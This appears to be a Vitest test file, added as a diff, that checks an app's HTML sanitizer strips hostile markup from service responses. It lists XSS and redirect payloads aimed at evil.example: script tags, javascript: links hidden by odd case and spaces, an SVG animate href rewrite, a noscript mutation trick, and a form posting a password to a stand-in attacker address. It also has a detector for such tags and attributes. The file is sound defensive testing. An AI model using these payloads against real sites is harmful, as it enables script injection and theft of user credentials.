@@ -1,0 +1,117 @@
+import { afterEach, describe, expect, it } from "vitest";
+import { putMarkup } from "../../../src/core/fragments";
+import { onScroll } from "../../../src/browse/scroll";
+import { browseApp, mainPage, paths, settle, unbindAll } from "../browse/helpers";
+
+afterEach(unbindAll);
+
+/** What no placed markup may still hold: elements that navigate, load or run, and attributes that do. */
+function dangerIn(root: Element): string[] {
+  const found: string[] = [];
+  for (const el of root.querySelectorAll("*")) {
+    const tag = el.localName.toLowerCase();
+    if (["meta", "base", "link", "iframe", "frame", "object", "embed", "script", "template", "animate", "set"].includes(tag)) found.push(tag);
+    if (tag === "form" && /^https?:\/\/(?!localhost)/.test(el.getAttribute("action") ?? "")) found.push("form posting elsewhere");
+    for (const attr of el.attributes) {
+      const name = attr.name.toLowerCase();
+      // eslint-disable-next-line no-control-regex
+      const address = attr.value.replace(/[\u0000-\u0020]/g, "").toLowerCase();
+      if (name.startsWith("on")) found.push(`${tag}[${name}]`);
+      if (["formaction", "srcdoc", "ping"].includes(name)) found.push(`${tag}[${name}]`);
+      if (address.startsWith("javascript:") || address.startsWith("vbscript:")) found.push(`${tag}[${name}] script address`);
+      if (address.startsWith("data:") && !(tag === "img" && name === "src")) found.push(`${tag}[${name}] data address`);
+    }
+  }
+  return found;
+}
+
+/** A business entry that the details hook must still answer, around each hostile piece. */
+const entry = (hostile: string) =>
+  `<div class="zv-row" id="row7" data-id="7" style="padding:4px"><a class="BUSINESS_DTLS" data-id="7" href="#">Biker's Point</a>${hostile}</div>`;
+
+const HOSTILE: [string, string][] = [
+  ["a refresh meta", '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
+  ["a base address", '<base href="https://evil.example/">'],
+  ["a style sheet from elsewhere", '<link rel="stylesheet" href="https://evil.example/x.css">'],
+  ["a prefetch link", '<link rel="prefetch" href="https://evil.example/">'],
+  ["an iframe", '<iframe src="https://evil.example/" srcdoc="<script>top.location=1</script>"></iframe>'],
+  ["a frame set", '<frameset><frame src="https://evil.example/"></frameset>'],
+  ["an object", '<object data="https://evil.example/x.swf"></object>'],
+  ["an embed", '<embed src="https://evil.example/x.swf">'],
+  ["a script", "<script>window.__ran = true</script>"],
+  ["an SVG script", '<svg><script>window.__ran = true</script><circle r="2"/></svg>'],
+  ["a form posting elsewhere", '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>Go</button></form>'],
+  ["a form posting elsewhere, scheme-relative", '<form action="//evil.example/steal"><button>Go</button></form>'],
+  ["a button with its own form address", '<form><button formaction="https://evil.example/">Go</button></form>'],
+  ["a javascript: link", '<a class="x" href="javascript:window.__ran=true">tap</a>'],
+  ["a javascript: link hidden by spaces and case", '<a href=" JaVa\tScRiPt:window.__ran=true">tap</a>'],
+  ["a data: link", '<a href="data:text/html,<script>window.__ran=true</script>">tap</a>'],
+  ["an SVG link to script", '<svg><a xlink:href="javascript:window.__ran=true"><text>tap</text></a></svg>'],
+  ["an SVG animation rewriting a link", '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>tap</text></a></svg>'],
+  ["an event attribute", '<img src="x.png" onerror="window.__ran=true" onload="window.__ran=true">'],
+  ["an event attribute on a container", '<div onclick="window.__ran=true" onmouseover="window.__ran=true">hover</div>'],
+  ["a template", "<template><script>window.__ran = true</script></template>"],
+  ["a noscript", "<noscript><p title=\"</noscript><img src=x onerror=window.__ran=true>\"></p></noscript>"],
+  ["a ping", '<a href="/x" ping="https://evil.example/track">tap</a>'],
+];
+
+describe("service markup is placed without anything that navigates or runs", () => {
+  it.each(HOSTILE)("%s is taken out; the hooks still work on what is left", async (_what, hostile) => {
+    mainPage();
+    const app = browseApp({ store: { LOGIN_ID: "5" }, answers: { "/appBp/businessDtlBp.php": "<p>details</p>" } });
+    expect(putMarkup(app, "home", entry(hostile))).toBe(true);
+    const home = document.getElementById("home") as HTMLElement;
+    expect(dangerIn(home)).toEqual([]);
+    // Classes, ids, data- attributes and inline styles stay.
+    const row = document.getElementById("row7") as HTMLElement;
+    expect(row.className).toBe("zv-row");
+    expect(row.dataset.id).toBe("7");
+    expect(row.style.padding).toBe("4px");
+
+    for (const el of home.querySelectorAll("*")) el.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
+    await settle();
+    expect((window as unknown as { __ran?: boolean }).__ran).toBeUndefined();
+    expect(app.platform.calls.filter((c) => c.port === "pages.open")).toEqual([]);
+    // The details hook answered the entry's tap, and nothing else went out.
+    expect(paths(app.fetch.sent)).toEqual(["/appBp/businessDtlBp.php"]);
+    expect(home.textContent).toBe("details");
+  });
+
+  it("keeps what service markup needs: own-origin forms, plain links, call links, pictures, embedded pictures, styles", () => {
+    mainPage();
+    const app = browseApp();
+    const kept =
+      '<form id="rvwFrm" action="/save"><input id="rev" name="rev"></form>' +
+      '<a id="web" href="https://example.org/shop" target="_blank">site</a><a id="call" href="tel:+919876543210">CALL NOW</a>' +
+      '<img id="pic" src="/images/36.png" alt="logo"><img id="dot" src="data:image/png;base64,iVBORw0KGgo=" alt="">' +
+      '<style>.zv-row{color:#222}</style><svg class="star" viewBox="0 0 24 24"><path d="M0 0h24"/></svg>';
+    putMarkup(app, "home", kept);
+    const home = document.getElementById("home") as HTMLElement;
+    expect(home.querySelector("#rvwFrm")?.getAttribute("action")).toBe("/save");
+    expect(home.querySelector("#web")?.getAttribute("href")).toBe("https://example.org/shop");
+    expect(home.querySelector("#web")?.getAttribute("target")).toBe("_blank");
+    expect(home.querySelector("#call")?.getAttribute("href")).toBe("tel:+919876543210");
+    expect(home.querySelector("#pic")?.getAttribute("src")).toBe("/images/36.png");
+    expect(home.querySelector("#dot")?.getAttribute("src")).toMatch(/^data:image\/png/);
+    expect(home.querySelector("style")).not.toBeNull();
+    expect(home.querySelector("svg.star path")).not.toBeNull();
+  });
+
+  it("a list's next rows go through the same guard", async () => {
+    mainPage();
+    const app = browseApp({
+      store: { isLoading: "0", LIST_CATEGORY_ID: "12" },
+      answers: {
+        "/appBp/loadBusinessLoader.php":
+          '<meta http-equiv="refresh" content="0;url=https://evil.example/"><a class="BUSINESS_DTLS" data-id="2" onclick="window.__ran=true">2</a>',
+      },
+    });
+    (document.getElementById("home") as HTMLElement).innerHTML =
+      '<input type="hidden" id="range_val" value="5"><div id="zv-bst-off" class="zv-bst-off"></div>';
+    onScroll(app, () => ({ top: 1000, height: 740, page: 1800 }));
+    await settle();
+    const list = document.getElementById("zv-bst-off") as HTMLElement;
+    expect(list.querySelector(".BUSINESS_DTLS")?.getAttribute("data-id")).toBe("2");
+    expect(dangerIn(list)).toEqual([]);
+  });
+});
